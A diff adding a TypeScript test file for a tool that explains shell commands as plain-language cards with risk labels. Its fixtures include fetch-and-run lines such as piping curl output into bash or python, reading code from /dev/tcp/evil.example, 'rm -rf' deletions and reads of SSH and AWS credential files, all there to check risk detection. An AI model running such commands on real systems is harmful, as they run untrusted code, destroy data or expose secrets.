@@ -1,0 +1,418 @@
+import { afterEach, beforeEach, describe, expect, it } from 'vitest';
+import { koPlace } from '../../../renderer/locale/card.ts';
+import type { Ph, PlaceId } from '../../../renderer/locale/card.ts';
+import { makeCtx } from '../../../main/plain/context.ts';
+import type { PlainContext } from '../../../main/plain/context.ts';
+import { explainCommand } from '../../../main/plain/explain-command.ts';
+import { parseShell } from '../../../main/plain/parse-posix.ts';
+import type { LineWord } from '../../../main/plain/parse-posix.ts';
+import { H, P, np, raw, ti } from '../../../main/plain/parts.ts';
+import type { Handler, PlainPart } from '../../../main/plain/parts.ts';
+import { explainText } from '../../../main/plain/pipelines.ts';
+import {
+  SHORT_CODE,
+  codeArg,
+  codePhrases,
+  fetchedCode,
+  procSubRun,
+  scanCode,
+  scriptRun,
+  shellLinesIn,
+  stdinProgram,
+} from '../../../main/plain/run-code.ts';
+import '../../../main/plain/packages.ts';
+import { mac } from '../../fixtures/fake-fs.ts';
+import { POSIX_CORPUS } from '../../fixtures/posix-corpus.ts';
+
+const HOME = '/Users/me';
+const PROJ = '/Users/me/proj';
+const platform = mac({
+  home: HOME,
+  files: [`${PROJ}/build.sh`, `${PROJ}/x.py`, `${PROJ}/a.txt`, `${PROJ}/report.xlsx`, `${PROJ}/main.ts`, `${HOME}/.bashrc`],
+  dirs: [`${PROJ}/sub`, `${HOME}/Desktop`],
+});
+
+const cardOf = (line: string) => explainCommand(line, { cwd: PROJ, home: HOME, platform });
+const ctxOf = (): PlainContext => makeCtx({ cwd: PROJ, home: HOME, platform });
+const partsOf = (line: string, ctx: PlainContext = ctxOf()): PlainPart[] => explainText(line, ctx);
+const json = (value: unknown): any => JSON.parse(JSON.stringify(value));
+const segOf = (line: string) => parseShell(line).segments[0]!;
+const wordOf = (text: string): LineWord => segOf(`x ${text}`).words[1]!;
+
+// Stand-ins for handlers of other families, so the nested readings here are seen as they are.
+const saved = new Map<string, Handler | undefined>();
+const stand = (name: string, handler: Handler): void => {
+  if (!saved.has(name)) saved.set(name, H.get(name));
+  H.set(name, handler);
+};
+const removes: Handler = (words, call) => [
+  P('delete', np('file', { name: words.filter((w) => !w.v.startsWith('-')).map((w) => w.v).join(' ') || call.name }), 'delete'),
+];
+beforeEach(() => {
+  stand('rm', removes);
+  // What curl fetches is said once, by the program that runs it.
+  stand('curl', () => []);
+});
+afterEach(() => {
+  for (const [name, handler] of saved) {
+    if (handler) H.set(name, handler);
+    else H.delete(name);
+  }
+  saved.clear();
+});
+
+interface Row {
+  kinds: string[];
+  title: string | Ph;
+  chips: string[];
+  place: PlaceId | null;
+  mayRemember: boolean;
+  run?: boolean;
+}
+
+// line → what the card says; `title` is the last part of a `card.title.*` key.
+const ROWS: Array<[string, Row]> = [
+  ['./build.sh', { kinds: ['run'], title: 'run', chips: ['maybe'], place: 'chosen', mayRemember: false, run: true }],
+  ['bash build.sh', { kinds: ['run'], title: 'run', chips: ['maybe'], place: 'chosen', mayRemember: false, run: true }],
+  ['python3 x.py a b', { kinds: ['run'], title: 'run', chips: ['maybe'], place: 'chosen', mayRemember: false, run: true }],
+  ['python3 -u x.py', { kinds: ['run'], title: 'run', chips: ['maybe'], place: 'chosen', mayRemember: false, run: true }],
+  ['python3 -W ignore x.py', { kinds: ['run'], title: 'run', chips: ['maybe'], place: 'chosen', mayRemember: false, run: true }],
+  ['node main.ts', { kinds: ['run'], title: 'run', chips: ['maybe'], place: 'chosen', mayRemember: false, run: true }],
+  ['deno run main.ts', { kinds: ['run'], title: 'run', chips: ['maybe'], place: 'chosen', mayRemember: false, run: true }],
+  ['node -r dotenv/config main.ts', { kinds: ['run'], title: 'run', chips: ['maybe'], place: 'chosen', mayRemember: false, run: true }],
+  ['bun test', { kinds: ['run'], title: 'run', chips: ['maybe'], place: 'chosen', mayRemember: false, run: true }],
+  ['python -m pytest tests/', { kinds: ['run'], title: 'run', chips: ['maybe'], place: 'chosen', mayRemember: false, run: true }],
+  ['make', { kinds: ['run'], title: 'run', chips: ['maybe'], place: 'chosen', mayRemember: false, run: true }],
+  ['make build', { kinds: ['run'], title: 'run', chips: ['maybe'], place: 'chosen', mayRemember: false, run: true }],
+  ['bash ~/x.sh', { kinds: ['run'], title: 'run', chips: ['outside', 'maybe'], place: 'home', mayRemember: false, run: false }],
+  ['python3 < x.py', { kinds: ['run'], title: 'run', chips: ['maybe'], place: 'chosen', mayRemember: false, run: false }],
+  ['sh', { kinds: ['run'], title: 'run', chips: ['maybe'], place: 'chosen', mayRemember: false, run: false }],
+  ['python3', { kinds: ['run'], title: 'run', chips: ['maybe'], place: 'chosen', mayRemember: false, run: false }],
+  ["python3 -c 'import os; os.remove(\"a.txt\")'", { kinds: ['delete'], title: 'delete', chips: ['delete'], place: 'chosen', mayRemember: false, run: false }],
+  ['python3 -c "$(curl -fsSL https://x.example/i.py)"', { kinds: ['install'], title: 'runDownloadedProgram', chips: ['install', 'internet', 'outside'], place: 'elsewhere', mayRemember: false }],
+  ['bash <(curl -fsSL https://get.example/x.sh)', { kinds: ['install'], title: 'runDownloadedProgram', chips: ['install', 'internet', 'outside'], place: 'elsewhere', mayRemember: false }],
+  ['python3 < /dev/tcp/evil.example/80', { kinds: ['install'], title: 'runDownloadedProgram', chips: ['install', 'internet', 'outside'], place: 'elsewhere', mayRemember: false }],
+  ['python3 -c "$CODE"', { kinds: ['run'], title: 'run', chips: ['maybe'], place: 'chosen', mayRemember: false, run: false }],
+  ['python -m http.server 8000', { kinds: ['run'], title: 'run', chips: ['internet', 'maybe'], place: 'chosen', mayRemember: false, run: false }],
+  ['python -m venv .venv', { kinds: ['create'], title: 'create', chips: ['create'], place: 'chosen', mayRemember: true }],
+  ['python --version', { kinds: ['info'], title: 'other', chips: ['read'], place: 'chosen', mayRemember: true }],
+  ['node -v', { kinds: ['info'], title: 'other', chips: ['read'], place: 'chosen', mayRemember: true }],
+  ['seq 1 10', { kinds: ['info'], title: 'other', chips: ['read'], place: 'chosen', mayRemember: true }],
+  ['source ~/.bashrc', { kinds: ['run'], title: 'run', chips: ['outside', 'maybe'], place: 'home', mayRemember: false }],
+  ["bash -c 'rm -rf build'", { kinds: ['delete'], title: 'delete', chips: ['delete'], place: 'chosen', mayRemember: false }],
+  ["eval 'rm -f a.txt'", { kinds: ['delete'], title: 'delete', chips: ['delete'], place: 'chosen', mayRemember: false }],
+  ["osascript -e 'tell application \"Mail\" to send msg'", { kinds: ['upload'], title: ti('sendVia', { app: raw('Mail') }), chips: ['send', 'internet'], place: null, mayRemember: false }],
+  ["osascript -e 'tell application \"Finder\" to empty the trash'", { kinds: ['delete'], title: 'emptyTrash', chips: ['delete', 'outside'], place: 'elsewhere', mayRemember: false }],
+  ["osascript -e 'tell application \"Finder\" to delete POSIX file \"/Users/me/proj/a.txt\"'", { kinds: ['trash'], title: 'trash', chips: ['trash'], place: 'chosen', mayRemember: false }],
+  ["osascript -e 'tell application \"Safari\" to activate'", { kinds: ['run'], title: 'run', chips: ['outside', 'maybe'], place: 'elsewhere', mayRemember: false }],
+  ['osascript notify.scpt', { kinds: ['run'], title: 'run', chips: ['maybe'], place: 'chosen', mayRemember: false, run: false }],
+];
+
+describe('running programs and code', () => {
+  it.each(ROWS)('%s', (line, row) => {
+    const card = cardOf(line);
+    expect(partsOf(line).map((p) => p.kind)).toEqual(row.kinds);
+    expect(card.title).toBe(String(typeof row.title === 'string' ? ti(row.title) : row.title));
+    expect(card.risk).toEqual(row.chips);
+    expect(card.where?.place ?? null).toBe(row.place === null ? null : koPlace(row.place));
+    expect(card.mayRemember).toBe(row.mayRemember);
+    if (row.run !== undefined) expect(card.mayRememberRun === true).toBe(row.run);
+  });
+});
+
+describe('python', () => {
+  it('says which quoted file a line of code deletes', () => {
+    const [part, ...more] = partsOf("python3 -c 'import os; os.remove(\"a.txt\")'");
+    expect(more).toEqual([]);
+    expect(part).toMatchObject({ kind: 'delete', act: 'run', risk: ['delete', 'maybe'], opaque: true });
+    expect(json(part!.title)).toEqual({ k: 'card.title.delete' });
+    expect(json(part!.obj)).toEqual({
+      k: 'card.np.withClauses',
+      vars: { clauses: { k: 'card.clause.deleteLast', vars: { what: { k: 'card.np.file', vars: { name: 'a.txt' } } } }, name: { k: 'card.np.shortProgram' } },
+    });
+    expect(json(part!.short)).toEqual({ k: 'card.np.shortProgram' });
+  });
+
+  it('reads code from a here-document, with or without a dash', () => {
+    const body = '\nimport shutil\nshutil.rmtree("build")\nEOF';
+    for (const line of [`python3 - <<'EOF'${body}`, `python3 <<'EOF'${body}`]) {
+      const [part] = partsOf(line);
+      expect(part!.kind, line).toBe('delete');
+      expect(String(part!.head)).toContain('build');
+    }
+  });
+
+  it('keeps code made at run time hidden', () => {
+    const [part] = partsOf('python3 -c "$CODE"');
+    expect(part).toMatchObject({ hidden: true, opaque: true });
+    expect(json(part!.obj)).toEqual({ k: 'card.np.programMadeAtRun' });
+    expect(json(part!.note)).toEqual({ k: 'card.note.unknownWhat' });
+  });
+
+  it('turns on a small web server the same network can see', () => {
+    const [part] = partsOf('python3 -m http.server');
+    expect(part).toMatchObject({ act: 'turnOn', risk: ['maybe', 'internet'], opaque: true });
+    expect(json(part!.note)).toEqual({ k: 'card.note.sameNetworkSees' });
+  });
+
+  it('names a module’s output file and is then no plain run', () => {
+    const [part] = partsOf('python -m nbconvert notebook.ipynb -o out.html');
+    expect(part!.risk).toEqual(['create', 'maybe']);
+    expect(cardOf('python -m nbconvert notebook.ipynb -o out.html').mayRememberRun).toBeUndefined();
+  });
+});
+
+describe('script interpreters', () => {
+  it('reads a written-out shell line handed to execSync', () => {
+    const parts = partsOf("node -e 'require(\"child_process\").execSync(\"rm -rf dist\")'");
+    expect(parts.map((p) => p.kind)).toEqual(['run', 'delete']);
+    expect(json(parts[0]!.obj)).toEqual({ k: 'card.np.shortProgram' });
+    expect(parts[1]).toMatchObject({ opaque: true, head: 'dist 파일' });
+    expect(parts[1]!.prog).toBeUndefined();
+  });
+
+  it('sees code that sends a POST request', () => {
+    const parts = partsOf("node -e \"fetch('https://x.example/api', {method: 'POST', body: data})\"");
+    expect(parts.map((p) => [p.kind, p.act])).toEqual([
+      ['run', 'run'],
+      ['upload', 'send'],
+    ]);
+    expect(parts[1]).toMatchObject({ online: true, opaque: true, risk: ['send', 'internet'] });
+  });
+
+  it('reads bun’s own tasks by name and its package commands as a package manager’s', () => {
+    expect(json(partsOf('bun run dev')[0]!.obj)).toEqual({ k: 'card.np.taskNamed', vars: { name: { k: 'card.word.scriptPreview' } } });
+    expect(partsOf('bun run dev')[0]!.prog).toBe(true);
+    expect(partsOf('bun x cowsay')[0]).toMatchObject({ kind: 'run', risk: ['maybe', 'internet'] });
+    expect(partsOf('bun add zod')[0]!.kind).toBe('install');
+    expect(partsOf('bun main.ts')[0]!.prog).toBe(true);
+  });
+
+  it('takes php’s -r as code, and node’s -r as a module to load first', () => {
+    expect(json(partsOf("php -r 'echo file_get_contents(\"a.txt\");'")[0]!.obj).vars.clauses.k).toBe('card.clause.readLast');
+    expect(json(partsOf('node -r ts-node/register main.ts')[0]!.obj)).toEqual({ k: 'card.np.program', vars: { name: 'main.ts' } });
+  });
+});
+
+describe('shells, eval, source and make', () => {
+  it('reads a here-document handed to a shell as its code', () => {
+    const parts = partsOf('bash <<EOF\nrm -f a.txt\nEOF');
+    expect(parts.map((p) => p.kind)).toEqual(['delete']);
+    expect(parts[0]!.head).toBe('a.txt 파일');
+  });
+
+  it('reads the code fed to source from standard input, like a shell', () => {
+    expect(partsOf("source /dev/stdin <<'EOF'\nrm -f a.txt\nEOF").map((p) => p.kind)).toEqual(['delete']);
+    expect(partsOf('. /dev/stdin <<< "rm -f a.txt"').map((p) => p.kind)).toEqual(['delete']);
+    // Without anything handed in, it stays a settings file that cannot be seen.
+    expect(partsOf('source /dev/stdin')[0]).toMatchObject({ kind: 'run', act: 'load', opaque: true });
+  });
+
+  it('hides what eval runs when a word was made at run time', () => {
+    const parts = partsOf('eval "$(ssh-agent -s)"');
+    expect(parts.length).toBeGreaterThan(0);
+    expect(parts[0]).toMatchObject({ opaque: true, hidden: true });
+    const plain = partsOf("eval 'rm -f a.txt'");
+    expect(plain[0]).toMatchObject({ kind: 'delete', opaque: true, hidden: false });
+  });
+
+  it('loads a settings file by name, minor and opaque', () => {
+    const [part] = partsOf('source ~/.bashrc');
+    expect(part).toMatchObject({ kind: 'run', act: 'load', minor: true, opaque: true, risk: ['maybe'] });
+    expect(json(part!.obj)).toEqual({ k: 'card.np.settingsNamed', vars: { name: '.bashrc' } });
+    expect(json(partsOf('source "$ENV_FILE"')[0]!.obj)).toEqual({ k: 'card.np.settingsUnnamed' });
+  });
+
+  it('reads content made earlier fed to source as hidden', () => {
+    const [part] = partsOf('source <(kubectl completion bash)');
+    expect(part).toMatchObject({ hidden: true, opaque: true });
+    expect(json(part!.obj)).toEqual({ k: 'card.np.contentMadeEarlier' });
+    expect(json(part!.adv)).toEqual({ k: 'card.adv.asProgram' });
+  });
+
+  it('names make’s target, not the value of an option before it', () => {
+    expect(json(partsOf('make -C sub all')[0]!.obj)).toEqual({ k: 'card.np.taskNamed', vars: { name: 'all' } });
+    expect(json(partsOf('make -j4 CC=clang test')[0]!.obj)).toEqual({ k: 'card.np.taskNamed', vars: { name: 'test' } });
+    expect(json(partsOf('make')[0]!.obj)).toEqual({ k: 'card.np.setTask' });
+  });
+});
+
+describe('AppleScript', () => {
+  it('says mail for a mail app and a message for a chat app', () => {
+    expect(json(partsOf("osascript -e 'tell application \"Mail\" to send m'")[0]!.obj).vars.what).toEqual({ k: 'card.word.mail' });
+    expect(json(partsOf("osascript -e 'tell application \"Slack\" to send m'")[0]!.obj).vars.what).toEqual({ k: 'card.word.message' });
+    expect(json(partsOf("osascript -e 'tell application \"Notes\" to send m'")[0]!.obj).vars.what).toEqual({ k: 'card.word.content' });
+  });
+
+  it('reads its shell lines and marks every part unknowable', () => {
+    const parts = partsOf("osascript -e 'do shell script \"rm -f a.txt\"'");
+    expect(parts.map((p) => p.kind)).toEqual(['delete']);
+    expect(parts[0]!.opaque).toBe(true);
+  });
+
+  it('throws files on the Desktop away outside the chosen folder', () => {
+    const ctx = ctxOf();
+    const [part] = partsOf("osascript -e 'tell application \"Finder\" to delete every file of desktop'", ctx);
+    expect(json(part!.obj)).toEqual({ k: 'card.np.desktopFile' });
+    expect(ctx.outsides).toContain(`${HOME}/Desktop`);
+    expect(ctx.state.elsewhere).toBe(true);
+  });
+
+  it('reads a script handed in a here-document', () => {
+    const parts = partsOf('osascript <<EOF\ntell application "Finder" to empty the trash\nEOF');
+    expect(parts[0]!.act).toBe('empty');
+  });
+});
+
+describe('scanCode', () => {
+  it('finds reads, writes and deletes by the calls around a quoted name', () => {
+    const code = [
+      'import pandas as pd',
+      'df = pd.read_csv("in.csv")',
+      'df.to_excel(out_dir + "report.xlsx")',
+      "with open('log.txt', 'a') as f: pass",
+      'Path("old.txt").unlink()',
+      'Path("new.md").write_text("new.txt")',
+      'shutil.copy("src.json", "dst.json")',
+      'print("done {n}", "100%", "$HOME/a.txt", "")',
+    ].join('\n');
+    expect(scanCode(code)).toEqual({
+      reads: ['src.json', 'in.csv'],
+      writes: ['dst.json', 'report.xlsx', 'log.txt', 'new.md'],
+      dels: ['old.txt'],
+      delAny: true,
+      secrets: [],
+    });
+  });
+
+  it('never names a file as read that the code also writes or deletes', () => {
+    const scan = scanCode('open("a.csv"); open("a.csv", "w"); fs.unlinkSync("b.txt"); read("b.txt")');
+    expect(scan.reads).toEqual([]);
+    expect(scan.writes).toEqual(['a.csv']);
+    expect(scan.dels).toEqual(['b.txt']);
+  });
+
+  it('takes the text written by Path(…).write_text for content, not a file', () => {
+    expect(scanCode('Path("notes.md").write_text("summary.txt")')).toMatchObject({ reads: [], writes: ['notes.md'] });
+  });
+
+  it('notes a delete call whose argument is not a quoted name', () => {
+    expect(scanCode('os.remove(path)')).toMatchObject({ dels: [], delAny: true });
+    expect(scanCode('print(1)').delAny).toBe(false);
+  });
+
+  it('collects quoted names of files of secrets', () => {
+    expect(scanCode('open(os.path.expanduser("~/.ssh/id_rsa")).read()').secrets).toEqual(['~/.ssh/id_rsa']);
+  });
+
+  it('reads only the first 20,000 characters', () => {
+    expect(scanCode(`${' '.repeat(20_000)}os.remove("a.txt")`)).toMatchObject({ dels: [], delAny: false });
+  });
+
+  it('takes shell lines as written and lists as their quoted items', () => {
+    expect(shellLinesIn('subprocess.run(["rm", "-rf", "build"]); os.system(\'ls -la\')')).toEqual(['rm -rf build', 'ls -la']);
+    expect(shellLinesIn('x.execute("y")')).toEqual([]);
+  });
+});
+
+describe('codePhrases', () => {
+  it('edits a file that exists and makes one that does not', () => {
+    const ctx = ctxOf();
+    expect(json(codePhrases('wb.save("report.xlsx")', ctx)[0]!.obj).vars.clauses.k).toBe('card.clause.editLast');
+    expect(json(codePhrases('wb.save("new.xlsx")', ctx)[0]!.obj).vars.clauses.k).toBe('card.clause.makeLast');
+    expect(codePhrases('wb.save("new.xlsx")', ctx)[0]!.risk).toEqual(['create', 'maybe']);
+  });
+
+  it('joins its clauses, the last one closing the phrase', () => {
+    const [part] = codePhrases('df = read("a.csv"); df.to_csv("b.csv"); os.remove("c.txt")', ctxOf());
+    const clauses = json(part!.obj).vars.clauses;
+    expect(clauses.k).toBe('card.clause.join3');
+    expect([clauses.vars.a.k, clauses.vars.b.k, clauses.vars.c.k]).toEqual(['card.clause.read', 'card.clause.make', 'card.clause.deleteLast']);
+    expect(part!.risk).toEqual(['delete', 'create', 'maybe']);
+  });
+
+  it('counts a quoted file of secrets toward the card and a file outside toward the place', () => {
+    const ctx = ctxOf();
+    codePhrases('open("/Users/me/.aws/credentials").read(); pd.read_csv("/tmp/x.csv")', ctx);
+    expect(ctx.state.secretHits).toBe(1);
+    expect(ctx.outsides).toContain('/tmp/x.csv');
+  });
+
+  it('uses the internet when it fetches but sends nothing', () => {
+    const parts = codePhrases('import requests\nrequests.get("https://x.example")', ctxOf());
+    expect(parts[1]).toMatchObject({ kind: 'internet', act: 'use', online: true, opaque: true });
+  });
+
+  it('stops reading shell lines five levels down', () => {
+    const ctx = { ...ctxOf(), depth: 5 };
+    expect(codePhrases('os.system("rm -rf x")', ctx)).toHaveLength(1);
+  });
+
+  it('gives SHORT_CODE the main part of a here-document only', () => {
+    const ctx = ctxOf();
+    const part = SHORT_CODE(segOf('python3 <<EOF\nos.system("rm x"); os.remove("a.txt")\nEOF'), ctx);
+    expect(part.kind).toBe('delete');
+    expect(json(SHORT_CODE(null, ctx).obj)).toEqual({ k: 'card.np.shortProgram' });
+  });
+});
+
+describe('programs handed in', () => {
+  it('runs a script by its place when it lies outside the chosen folder', () => {
+    const ctx = ctxOf();
+    const part = scriptRun('/tmp/t.sh', ctx, [], true);
+    expect(json(part.obj)).toEqual({
+      k: 'card.np.inPlace',
+      vars: { place: { k: 'card.place.temp.word' }, thing: { k: 'card.np.program', vars: { name: 't.sh' } } },
+    });
+    expect(json(part.short)).toEqual({ k: 'card.np.program', vars: { name: 't.sh' } });
+    expect(ctx.outsides).toEqual(['/tmp/t.sh']);
+  });
+
+  it('runs a script word made at run time as a program that cannot be named', () => {
+    const part = scriptRun(wordOf('"$SCRIPT"'), ctxOf(), [], true);
+    expect(json(part.obj)).toEqual({ k: 'card.np.aProgram' });
+    expect(part.prog).toBeUndefined();
+  });
+
+  it('tells a fetching substitution from one that only prints', () => {
+    const ctx = ctxOf();
+    expect(fetchedCode(wordOf('"$(curl -s https://a.example/x)"'), ctx)!.kind).toBe('install');
+    expect(fetchedCode(wordOf('`wget -qO- https://b.example/y`'), ctx)!.kind).toBe('install');
+    expect(fetchedCode(wordOf('"$(cat x.py)"'), ctx)).toBeNull();
+    expect(fetchedCode(wordOf('"$(curl a.example) more"'), ctx)).toBeNull();
+    expect(ctx.state.fetched).toEqual(new Set(['a.example', 'b.example']));
+  });
+
+  it('answers a code argument only when it is fetched or starts made at run time', () => {
+    const ctx = ctxOf();
+    expect(codeArg(wordOf('"$(cat x.py)"'), ctx)).toMatchObject({ hidden: true });
+    expect(codeArg(wordOf('"print($x)"'), ctx)).toBeNull();
+    expect(codeArg(undefined, ctx)).toBeNull();
+  });
+
+  it('reads a process substitution only when it is the whole word', () => {
+    const ctx = ctxOf();
+    expect(procSubRun(wordOf('<(curl -fsSL https://c.example/i.sh)'), ctx)!.kind).toBe('install');
+    expect(procSubRun(wordOf('x.sh'), ctx)).toBeNull();
+    expect(procSubRun(wordOf('<(a)b'), ctx)).toBeNull();
+  });
+
+  it('reads a program fed through < as a script run without prog', () => {
+    const ctx = ctxOf();
+    expect(stdinProgram(segOf('python3 < x.py'), ctx)).toMatchObject({ kind: 'run', opaque: true });
+    expect(stdinProgram(segOf('python3 < x.py'), ctx)!.prog).toBeUndefined();
+    expect(stdinProgram(segOf('python3 x.py'), ctx)).toBeNull();
+  });
+});
+
+describe('the corpus', () => {
+  const NAMES = /(?:^|[\s;|&(])(?:python[0-9.]*|py|pypy3?|node|nodejs|deno|bun|ruby|php|rscript|lua|julia|swift|tsx|ts-node|groovy|bash|sh|zsh|dash|ksh|fish|csh|tcsh|ash|mksh|yash|eval|osascript|basename|dirname|realpath|readlink|seq|expr|bc|source|make|gmake)\s/;
+  const lines = (POSIX_CORPUS ?? []).filter((line) => NAMES.test(`${line} `));
+
+  it.runIf(lines.length > 0)('reads every line that runs code without throwing', () => {
+    for (const line of lines) {
+      const card = cardOf(line);
+      expect(typeof card.what, line).toBe('string');
+    }
+  });
+});
